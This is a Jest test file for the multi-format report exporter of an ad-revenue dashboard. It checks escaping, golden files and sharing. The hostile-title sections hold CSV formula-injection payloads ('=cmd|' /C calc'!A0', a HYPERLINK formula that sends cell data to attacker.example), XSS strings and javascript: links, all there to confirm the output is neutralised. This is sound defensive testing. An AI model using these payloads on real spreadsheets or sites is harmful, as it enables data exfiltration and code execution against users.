import { existsSync, mkdirSync, readFileSync, writeFileSync } from 'node:fs';
import path from 'node:path';

import { micromark } from 'micromark';
import { gfm, gfmHtml } from 'micromark-extension-gfm';
import Papa from 'papaparse';

import { trackAnalytics } from '../core/analytics';
import { shareCsvReport, sharePdfReport, shareTextReport } from '../core/share';
import { showAlert } from '../ui/alert';
import { INITIAL_DASHBOARD_STATE, keptFigures, type DashboardFigures } from './dashboard';
import { loadDemoDashboard } from './demo';
import {
  OVERVIEW_EXPORT_FORMATS,
  buildDelimitedExport,
  buildExportRows,
  buildHtmlExport,
  buildJsonExport,
  buildMarkdownExport,
  buildPdfReport,
  buildTextContent,
  buildTextExport,
  buildXlsExport,
  buildXmlExport,
  csvEscape,
  csvNumber,
  delimitedEscape,
  exportFileName,
  exportOverview,
  exportShareTitle,
  exportTimes,
  htmlEscape,
  markdownEscape,
  type ExportTimes,
  type OverviewExportFormat,
} from './export';
import type { MainMetrics, StatsBlock, StatsProduct } from './types';

jest.mock('../core/analytics', () => ({ trackAnalytics: jest.fn() }));
jest.mock('../core/share', () => ({
  shareCsvReport: jest.fn(async () => undefined),
  sharePdfReport: jest.fn(async () => undefined),
  shareTextReport: jest.fn(async () => undefined),
}));
jest.mock('../ui/alert', () => ({ showAlert: jest.fn() }));
jest.mock('./widgets', () => ({ updateQueltaWidgets: jest.fn(async () => undefined) }));

const GOLDEN = path.join(__dirname, '__golden__');
const TIMES: ExportTimes = {
  iso: '2026-12-17T09:05:07.123Z',
  local: '17.12.2026, 09:05',
  localSeconds: '17.12.2026, 09:05:07',
  utcDate: '2026-12-17',
};

const metrics = (money: number, shows: number, hits: number, fillrate: number, ecpm: number, hitsRender = 0): MainMetrics => ({
  money,
  shows,
  hitsRender,
  hits,
  fillrate,
  ecpm,
});

function site(title: string, subtitle: string, fill: string, m: MainMetrics): StatsProduct {
  return { id: title, title, subtitle, domain: '', pageId: '', applicationId: '', pageCaption: '', applicationCaption: '', applicationName: '', fill, ...m, metrics: m };
}

function block(title: string, productTitle: string, m: MainMetrics): StatsBlock {
  return {
    id: title, title, productTitle, productSubtitle: '', complexBlockId: '', blockId: '', blockCaption: '', domain: '', pageId: '',
    applicationId: '', pageCaption: '', applicationCaption: '', applicationName: '', ...m, metrics: m,
  };
}

/** Two earning sites (one with no colour of its own), a refunded one, one ad unit, one mediation app. */
function fixture(titles: [string, string, string, string] = ['News & Views', 'Puzzle Garden', 'Old blog', 'Top banner']): DashboardFigures {
  return {
    period: 'today',
    today: 1234.5,
    yesterday: 0,
    thismonth: 5000,
    thisyear: 60000,
    periodMetrics: metrics(1300, 125000, 165000, 75.757575, 9.876, 150000),
    sites: [
      site(titles[0], 'news.example · ID 101', '#22d3ee', metrics(1000.005, 100000.5, 120000, 83.33, 10)),
      site(titles[1], 'com.example.puzzle', '', metrics(234.495, 25000, 0, 0, 9.38, 31000)),
      site(titles[2], 'blog.example', '#f59e0b', metrics(-12.5, 0, 0, 0, 0)),
    ],
    blocks: [block(titles[3], titles[0], metrics(620.1, 46000, 62000, 74.19, 13.48))],
    mobileMediation: {
      metrics: { revenue: 940, impressions: 82000, hits: 121000, fillrate: 67.77, ecpm: 11.46 },
      apps: [{ id: '248604', title: 'Application 248604', metrics: { revenue: 940, impressions: 82000, hits: 121000, fillrate: 67.77, ecpm: 11.46 } }],
    },
  };
}

function everyFormat(state: DashboardFigures): Record<string, string> {
  const rows = buildExportRows(state);
  return {
    'dashboard.csv': buildDelimitedExport(rows, ','),
    'dashboard.tsv': buildDelimitedExport(rows, '\t'),
    'dashboard.json': buildJsonExport(state, rows, TIMES),
    'dashboard.html': buildHtmlExport(state, rows, TIMES),
    'dashboard.xls': buildXlsExport(rows),
    'dashboard.xml': buildXmlExport(rows, TIMES),
    'dashboard.md': buildMarkdownExport(state, rows),
    'dashboard.txt': buildTextExport(state, rows, TIMES),
    'dashboard.pdf.json': JSON.stringify(buildPdfReport(state, TIMES), null, 2) + '\n',
  };
}

describe('golden files', () => {
  const built = everyFormat(fixture());
  // UPDATE_GOLDEN=1 rewrites the files; review the difference before keeping it.
  if (process.env.UPDATE_GOLDEN === '1') {
    mkdirSync(GOLDEN, { recursive: true });
    for (const [name, content] of Object.entries(built)) writeFileSync(path.join(GOLDEN, name), content);
  }
  test.each(Object.keys(built))('%s matches byte for byte', (name) => {
    const file = path.join(GOLDEN, name);
    expect(existsSync(file)).toBe(true);
    expect(Buffer.from(built[name], 'utf8').equals(readFileSync(file))).toBe(true);
  });
});

describe('export rows', () => {
  test('the demo account of "today" as CSV', () => {
    const { status: _status, updatedAt: _updatedAt, ...demo } = loadDemoDashboard('today');
    const csv = buildDelimitedExport(buildExportRows({ ...demo, period: 'today' }), ',');
    const lines = csv.split('\n');
    expect(lines[0]).toBe('period,entity_type,title,subtitle,income_rub,shows,hits,fill_rate_percent,ecpm_rub');
    expect(lines[1]).toBe('Today,summary,Today,,432.00,36000,46800,73.08,12.00');
    expect(lines.slice(2, 5).map((line) => line.split(',')[4])).toEqual(['173.25', '90.00', '168.75']);
    expect(lines.slice(5).map((line) => line.split(',')[1])).toEqual(['ad_block', 'ad_block', 'mobile_mediation']);
    expect(csv.endsWith('\n')).toBe(false);
  });

  test('a load with nothing but zeros still exports its summary row', () => {
    const state = { ...INITIAL_DASHBOARD_STATE, periodMetrics: metrics(0, 0, 0, 0, 0) };
    expect(buildExportRows(state)).toEqual([
      { period: 'Today', entityType: 'summary', title: 'Today', subtitle: '', incomeRub: 0, shows: 0, hits: 0, fillRatePercent: 0, ecpmRub: 0 },
    ]);
  });

  test('no figures at all: no rows, and every builder gives the empty text', () => {
    const rows = buildExportRows(INITIAL_DASHBOARD_STATE);
    expect(rows).toEqual([]);
    for (const format of OVERVIEW_EXPORT_FORMATS.filter((entry) => entry.key !== 'pdf')) {
      expect(buildTextContent(format, INITIAL_DASHBOARD_STATE, rows, TIMES)).toBe('');
    }
  });

  test('counts fall back on impressions and rendered requests, halves rounded upwards', () => {
    const [, first, second] = buildExportRows(fixture());
    expect([first.shows, first.hits]).toEqual([100001, 120000]);
    expect([second.shows, second.hits]).toEqual([25000, 31000]);
  });

  test('no site earning: the HTML shows the empty paragraph; the PDF lists the sites but no pie', () => {
    const state = fixture();
    state.sites = state.sites.map((entry) => ({ ...entry, money: 0 }));
    const html = buildHtmlExport(state, buildExportRows(state), TIMES).split('\n');
    expect(html[35]).toBe('<p>No data for this period</p>');
    const pdf = buildPdfReport(state, TIMES);
    expect(pdf.barItems).toHaveLength(3);
    expect(pdf.pieItems).toEqual([]);
  });
});

describe('cell helpers', () => {
  test.each<[unknown, string]>([
    [1234.5, '1234.50'],
    [-0.4, '-0.40'],
    [0.125, '0.13'],
    [1.005, '1.00'], // the double below 1.005 rounds down
    [undefined, '0.00'],
    [NaN, '0.00'],
    [Infinity, '0.00'],
    [-0.001, '0.00'],
  ])('csvNumber(%p) is %s', (value, expected) => {
    expect(csvNumber(value)).toBe(expected);
  });

  test.each<[unknown, string]>([
    ['plain', 'plain'],
    ['=SUM(A1)', "'=SUM(A1)"],
    [' \t\n+1', '"\' \t\n+1"'],
    ['@x', "'@x"],
    ['-12.50', "'-12.50"],
    ['a;b', '"a;b"'],
    ['say "hi"', '"say ""hi"""'],
    ['a,b', '"a,b"'],
    [null, ''],
    [42, '42'],
  ])('csvEscape(%p)', (value, expected) => {
    expect(csvEscape(value)).toBe(expected);
  });

  test.each<[unknown, string]>([
    ['a;b', 'a;b'],
    ['=cmd', "'=cmd"],
    ['tab\there', 'tab here'],
    ['one\r\n\r\ntwo\nthree', 'one two three'],
    ['"quoted"', '"quoted"'],
  ])('delimitedEscape(%p, tab)', (value, expected) => {
    expect(delimitedEscape(value, '\t')).toBe(expected);
  });

  test('htmlEscape and markdownEscape', () => {
    expect(htmlEscape(`<a href="x">Tom & Jerry's</a>`)).toBe('&lt;a href=&quot;x&quot;&gt;Tom &amp; Jerry&#39;s&lt;/a&gt;');
    expect(htmlEscape('&lt;')).toBe('&amp;lt;');
    expect(markdownEscape('a|b\r\n\nc')).toBe('a\\|b c');
    expect([htmlEscape(undefined), markdownEscape(null)]).toEqual(['', '']);
  });

  // Only what is live inside a table cell is escaped, so the raw file reads as written.
  test.each([
    ['news.example (beta) #1 +2 -3 {x} [y] ! > 50%', 'news.example (beta) #1 +2 -3 {x} \\[y] ! > 50%'],
    ['ad_block, mobile_mediation, a__b, 𝒜_𝒞', 'ad_block, mobile_mediation, a__b, 𝒜_𝒞'],
    ['_em_ *b* `c` ~d~ <i>', '\\_em\\_ \\*b\\* \\`c\\` \\~d\\~ \\<i>'],
    ['News & Views, &amp; &#39; &#x41;', 'News & Views, \\&amp; \\&#39; \\&#x41;'],
    ['http://1249763845/login ftp://x', 'http\\://1249763845/login ftp\\://x'],
    ['www.evil.example, WWW.x, awww.x', 'www\\.evil.example, WWW\\.x, awww.x'],
    ['user@evil.example, @SUM', 'user\\@evil.example, @SUM'],
    ['C:\\dir\\* \\| end\\', 'C:\\dir\\\\\\* \\\\\\| end\\'],
  ])('markdownEscape(%j)', (value, expected) => {
    expect(markdownEscape(value)).toBe(expected);
  });
});

describe('hostile titles through every format', () => {
  const HOSTILE: [string, string, string, string] = [
    'He said "hi", ok; <b>bold</b> | pipe',
    "=cmd|' /C calc'!A0",
    'line one\nline two\r\n\r\nline three',
    "  +SUM(A1) & 'x'\t<script>",
  ];
  const state = fixture(HOSTILE);
  const rows = buildExportRows(state);
  const files = everyFormat(state);
  const titlesInOrder = rows.map((row) => row.title);
  const neutralised = (title: string) => (/^\s*[=+@-]/.test(title) ? "'" + title : title);

  test('CSV reads back as the same cells, formulas neutralised', () => {
    const parsed = Papa.parse<string[]>(files['dashboard.csv']).data;
    expect(parsed).toHaveLength(rows.length + 1);
    expect(parsed.every((cells) => cells.length === 9)).toBe(true);
    expect(parsed.slice(1).map((cells) => cells[2])).toEqual(titlesInOrder.map(neutralised));
    expect(parsed[4][4]).toBe("'-12.50");
  });

  test('TSV keeps one line per row and nine cells per line', () => {
    const lines = files['dashboard.tsv'].split('\n');
    expect(lines).toHaveLength(rows.length + 1);
    const cells = lines.map((line) => line.split('\t'));
    expect(cells.every((line) => line.length === 9)).toBe(true);
    expect(cells[2][2]).toBe(HOSTILE[0]);
    expect(cells[3][2]).toBe("'=cmd|' /C calc'!A0");
    expect(cells[4][2]).toBe('line one line two line three');
    expect(cells[5][2]).toBe("'  +SUM(A1) & 'x' <script>");
  });

  test('JSON keeps every title unchanged', () => {
    expect(JSON.parse(files['dashboard.json']).rows.map((row: { title: string }) => row.title)).toEqual(titlesInOrder);
  });

  test.each(['dashboard.html', 'dashboard.xls', 'dashboard.xml'])('%s holds only escaped titles', (name) => {
    const content = files[name];
    expect(content).not.toContain('<b>');
    expect(content).not.toContain('<script>');
    for (const title of HOSTILE) {
      expect(content).toContain(htmlEscape(title));
    }
    // Every tag that opens is one of the format's own.
    const tags = new Set(content.match(/<\/?([a-zA-Z]+)/g)?.map((tag) => tag.replace(/[</]/g, '')));
    for (const tag of ['b', 'script']) expect(tags.has(tag)).toBe(false);
  });

  test('Markdown keeps one line per row and ten column bars per line', () => {
    const lines = files['dashboard.md'].split('\n');
    expect(lines).toHaveLength(6 + rows.length + 1);
    for (const line of lines.slice(4, -1)) expect(line.replace(/\\\|/g, '').split('|')).toHaveLength(11);
  });

  test('the text report keeps one line per row', () => {
    const lines = files['dashboard.txt'].split('\n');
    expect(lines).toHaveLength(10 + rows.length);
    expect(lines[13]).toBe('4. [site] line one line two line three - -12.50 ₽; Impressions: 0; eCPM: 0.00 ₽');
  });

  test('the PDF record carries the titles as they are', () => {
    const pdf = buildPdfReport(state, TIMES);
    expect(pdf.barItems.map((item) => item.title)).toEqual(HOSTILE.slice(0, 3));
    expect(pdf.tableItems[0].title).toBe(HOSTILE[3]);
  });
});

describe('titles that try to become markup or formulas', () => {
  // Each title stands for every text field of the files: site, subtitle, ad unit and its site.
  const TITLES = [
    '![x](http://attacker.example/p.png)',
    '<img src=x onerror="alert(1)">',
    '<script>alert(1)</script>',
    '[open](javascript:alert(1)) <http://attacker.example>',
    '=HYPERLINK("http://attacker.example/?"&A1,"open")',
    '\uFEFF @SUM(1+1)',
    '\t-2+3',
    '**bold** _em_ `code` # ~~gone~~ {x} \\',
    '&lt;b&gt; &amp; an entity',
    'line one\r\nline two | three',
    'http://1249763845/login',
    'user@evil.example',
    'see www.evil.example/x or (WWW.evil.example)',
    'HTTPS://evil.example mailto:a@b.example',
    '~one~ ~~two~~ a~b~c',
    'a_b_c _d_ __e__ *f*',
    '&#x41; &#65; &copy; \\| \\',
  ];
  const FORMULA = /^[\s\uFEFF]*[=+@-]/;
  const fromHtml = (cell: string) =>
    cell.replace(/&lt;/g, '<').replace(/&gt;/g, '>').replace(/&quot;/g, '"').replace(/&#39;/g, "'").replace(/&amp;/g, '&');
  const flat = (title: string) => title.replace(/[\r\n]+/g, ' ');
  const guarded = (title: string) => (FORMULA.test(title) ? "'" + title : title);

  /** The body rows of the one table a Markdown file renders to, each cell as the HTML it renders to. */
  function renderedCells(markdown: string): string[][] {
    const html = micromark(markdown, { extensions: [gfm()], htmlExtensions: [gfmHtml()] });
    const body = html.split('<tbody>')[1] ?? '';
    return [...body.matchAll(/<tr>([\s\S]*?)<\/tr>/g)].map((row) =>
      [...row[1].matchAll(/<td(?: align="\w+")?>([\s\S]*?)<\/td>/g)].map((cell) => cell[1]),
    );
  }

  /** The cells of one Markdown table line: "|" splits unless escaped; escapes are kept. */
  function markdownCells(line: string): string[] {
    const cells: string[] = [];
    let cell = '';
    for (let i = 0; i < line.length; i++) {
      if (line[i] === '\\') cell += line[i] + line[++i];
      else if (line[i] === '|') {
        cells.push(cell.slice(1, -1));
        cell = '';
      }
      else cell += line[i];
    }
    // The text before the first bar and after the last is no cell.
    return cells.slice(1);
  }

  test.each(TITLES)('%j', (title) => {
    const state = fixture([title, title, title, title]);
    state.sites = state.sites.map((entry) => ({ ...entry, subtitle: title }));
    const rows = buildExportRows(state);
    const files = everyFormat(state);

    // Markdown, through a GitHub-flavoured parser with tables and autolink literals: every row
    // keeps its nine cells, and each title cell renders as its text alone, with no tag (emphasis,
    // link, image, code, strikethrough, HTML) and no entity turned into its character.
    const rendered = renderedCells(files['dashboard.md']);
    expect(rendered).toHaveLength(rows.length);
    for (const cells of rendered) expect(cells).toHaveLength(9);
    for (const cells of rendered.slice(1, 5)) {
      for (const cell of cells.slice(2, 4)) {
        expect(cell).not.toContain('<');
        expect(fromHtml(cell)).toBe(flat(title).replace(/^[ \t]+|[ \t]+$/g, ''));
      }
    }
    // Unescaped, the raw cell is the title: only backslashes were added.
    const mdRows = files['dashboard.md'].split('\n').slice(6, -1).map(markdownCells);
    for (const cells of mdRows.slice(1, 5)) {
      for (const cell of cells.slice(2, 4)) expect(cell.replace(/\\(.)/g, '$1')).toBe(flat(title));
    }

    // HTML report and Excel table: no tag of the title's own; the Excel text cells are guarded.
    for (const name of ['dashboard.html', 'dashboard.xls']) {
      const cells = [...files[name].matchAll(/<td>([\s\S]*?)<\/td>/g)].map((match) => match[1]);
      expect(cells.every((cell) => !/[<>]/.test(cell))).toBe(true);
      const titleCells = cells.filter((_, index) => index % 9 === 2).slice(1).map(fromHtml);
      expect(titleCells).toEqual(rows.slice(1).map((row) => (name === 'dashboard.xls' ? guarded(row.title) : row.title)));
    }
    const xlsCells = [...files['dashboard.xls'].matchAll(/<td>([\s\S]*?)<\/td>/g)].map((match) => fromHtml(match[1]));
    expect(xlsCells.filter((cell, index) => index % 9 < 4 && FORMULA.test(cell))).toEqual([]);
    expect(xlsCells).toContain('-12.50');

    // XML: the title comes back from its element unchanged.
    const xmlTitles = [...files['dashboard.xml'].matchAll(/<title>([^<]*)<\/title>/g)].map((match) => fromHtml(match[1]));
    expect(xmlTitles.slice(1)).toEqual(rows.slice(1).map((row) => row.title));

    // CSV and TSV: every text cell that could start a formula starts with the apostrophe.
    const csv = Papa.parse<string[]>(files['dashboard.csv']).data.slice(1);
    expect(csv.map((cells) => cells[2]).slice(1)).toEqual(rows.slice(1).map((row) => guarded(row.title)));
    const tsv = files['dashboard.tsv'].split('\n').slice(1).map((line) => line.split('\t'));
    for (const cells of [...csv, ...tsv]) expect(cells.slice(0, 4).filter((cell) => FORMULA.test(cell))).toEqual([]);
    expect(tsv.every((cells) => cells.length === 9)).toBe(true);

    // Text and JSON carry the title as it is (one line in the text report).
    expect(files['dashboard.txt']).toContain('[site] ' + flat(title) + ' - ');
    expect(JSON.parse(files['dashboard.json']).rows[1].title).toBe(title);
  });
});

describe('file names and titles', () => {
  test.each([
    ['csv', 'today', 'quelta-report-today-2026-12-17.csv'],
    ['md', 'this month/../x', 'quelta-report-this_month____x-2026-12-17.md'],
    ['pdf', '', 'quelta-report-period-2026-12-17.pdf'],
    ['xls', 'Сегодня_1-2', 'quelta-report-________1-2-2026-12-17.xls'],
  ])('%s of %p', (extension, period, name) => {
    expect(exportFileName(extension, period, TIMES.utcDate)).toBe(name);
  });

  test('the share title names the format in capitals', () => {
    expect(exportShareTitle('csv')).toBe('Quelta report CSV');
    expect(exportShareTitle('md')).toBe('Quelta report MD');
  });

  test('the times of a file come from one moment', () => {
    const now = new Date(2026, 11, 7, 9, 5, 7, 123);
    const times = exportTimes(now);
    expect(times.local).toBe('07.12.2026, 09:05');
    expect(times.localSeconds).toBe('07.12.2026, 09:05:07');
    expect(times.iso).toBe(now.toISOString());
    expect(times.utcDate).toBe(now.toISOString().slice(0, 10));
  });
});

describe('exportOverview', () => {
  const track = trackAnalytics as jest.Mock;
  const alert = showAlert as jest.Mock;
  const byKey = (key: string) => OVERVIEW_EXPORT_FORMATS.find((format) => format.key === key) as OverviewExportFormat;
  const controls = () => ({ closeMenu: jest.fn(), setRunning: jest.fn() });

  beforeEach(() => {
    jest.clearAllMocks();
  });

  test('the menu lists the nine formats in order', () => {
    expect(OVERVIEW_EXPORT_FORMATS.map((format) => format.key)).toEqual(['pdf', 'xls', 'csv', 'tsv', 'json', 'html', 'xml', 'md', 'txt']);
  });

  test.each([
    ['pdf', sharePdfReport, undefined],
    ['csv', shareCsvReport, undefined],
    ['xls', shareTextReport, 'application/vnd.ms-excel'],
    ['md', shareTextReport, 'text/markdown'],
    ['txt', shareTextReport, 'text/plain'],
  ])('%s goes through its share function', async (key, share, mimeType) => {
    const ui = controls();
    await exportOverview(byKey(key), fixture(), ui);
    expect(share).toHaveBeenCalledTimes(1);
    const [argument] = (share as jest.Mock).mock.calls[0];
    expect(argument.fileName).toMatch(new RegExp(`^quelta-report-today-\\d{4}-\\d{2}-\\d{2}\\.${key}$`));
    expect(argument.title).toBe('Quelta report ' + key.toUpperCase());
    if (key === 'pdf') expect(argument.report.subtitle).toBe('Today');
    if (key === 'csv') expect(argument.csv.split('\n')[0]).toMatch(/^period,entity_type/);
    if (mimeType) expect(argument.mimeType).toBe(mimeType);
    expect(track.mock.calls).toEqual([
      ['quelta_export_started', { format: key, report_type: 'overview' }],
      ['quelta_export_prepared', { format: key, report_type: 'overview' }],
    ]);
    expect(ui.closeMenu).toHaveBeenCalled();
    expect(ui.setRunning.mock.calls).toEqual([[true], [false]]);
    expect(alert).not.toHaveBeenCalled();
  });

  test('while a load of another period runs, the rows keep the period of their figures', async () => {
    // Yesterday is chosen and its load is on its way; today's figures are on show.
    const state = { ...fixture(), period: 'yesterday', figuresPeriod: 'today' };
    await exportOverview(byKey('csv'), keptFigures(state), controls());
    const { csv, fileName } = (shareCsvReport as jest.Mock).mock.calls[0][0];
    const lines = (csv as string).split('\n').slice(1);
    expect(new Set(lines.map((line) => line.split(',')[0]))).toEqual(new Set(['Today']));
    expect(lines[0]).toMatch(/^Today,summary,Today,,1234\.50,/);
    expect(fileName).toMatch(/^quelta-report-today-/);
    expect(keptFigures({ ...state, figuresPeriod: null }).period).toBe('yesterday');
  });

  test('a failed share: the failure alert, the "export" event, the running mark cleared', async () => {
    (shareTextReport as jest.Mock).mockRejectedValueOnce(new Error('disk full'));
    const ui = controls();
    await expect(exportOverview(byKey('json'), fixture(), ui)).resolves.toBeUndefined();
    expect(track).toHaveBeenLastCalledWith('quelta_action_failed', { error_code: 'export' });
    expect(alert).toHaveBeenCalledWith('Export failed', 'Could not prepare the report.');
    expect(ui.setRunning.mock.calls).toEqual([[true], [false]]);
  });

  test('nothing to export: the no-data alert and no event', async () => {
    const ui = controls();
    await exportOverview(byKey('csv'), INITIAL_DASHBOARD_STATE, ui);
    expect(alert).toHaveBeenCalledWith('Nothing to export', 'Refresh statistics before exporting the report.');
    expect(track).not.toHaveBeenCalled();
    expect(ui.setRunning).not.toHaveBeenCalled();
  });
});

describe('a Russian interface', () => {
  test('the text report writes Russian amounts while the tables keep a point', () => {
    jest.isolateModules(() => {
      jest.doMock('../i18n', () => ({ locale: 'ru', numberLocale: 'ru', t: (key: string) => key }));
      // eslint-disable-next-line @typescript-eslint/no-require-imports
      const ru = require('./export') as typeof import('./export');
      const state = { ...fixture(), today: 1234.5 };
      const rows = ru.buildExportRows(state);
      expect(ru.buildTextExport(state, rows, TIMES).split('\n')[4]).toBe('incomeLabel: 1 234,50 ₽');
      expect(ru.buildDelimitedExport(rows, ',').split('\n')[1]).toContain(',1234.50,');
      expect(ru.buildMarkdownExport(state, rows)).toContain('| 1234.50 |');
      expect(ru.buildXmlExport(rows, TIMES)).toContain('<incomeRub>1234.50</incomeRub>');
    });
  });
});

test('the XML export leaves out control characters that no XML file may hold', () => {
  const state = fixture(['bell\u0007 and\u0000null', 'tab\tand new\nline kept', 'plain', 'plain too']);
  const xml = everyFormat(state)['dashboard.xml'];
  expect(xml).not.toMatch(/[\u0000-\u0008\u000B\u000C\u000E-\u001F]/);
  expect(xml).toContain('<title>bell and' + 'null</title>');
  expect(xml).toContain('tab\tand new\nline kept');
});
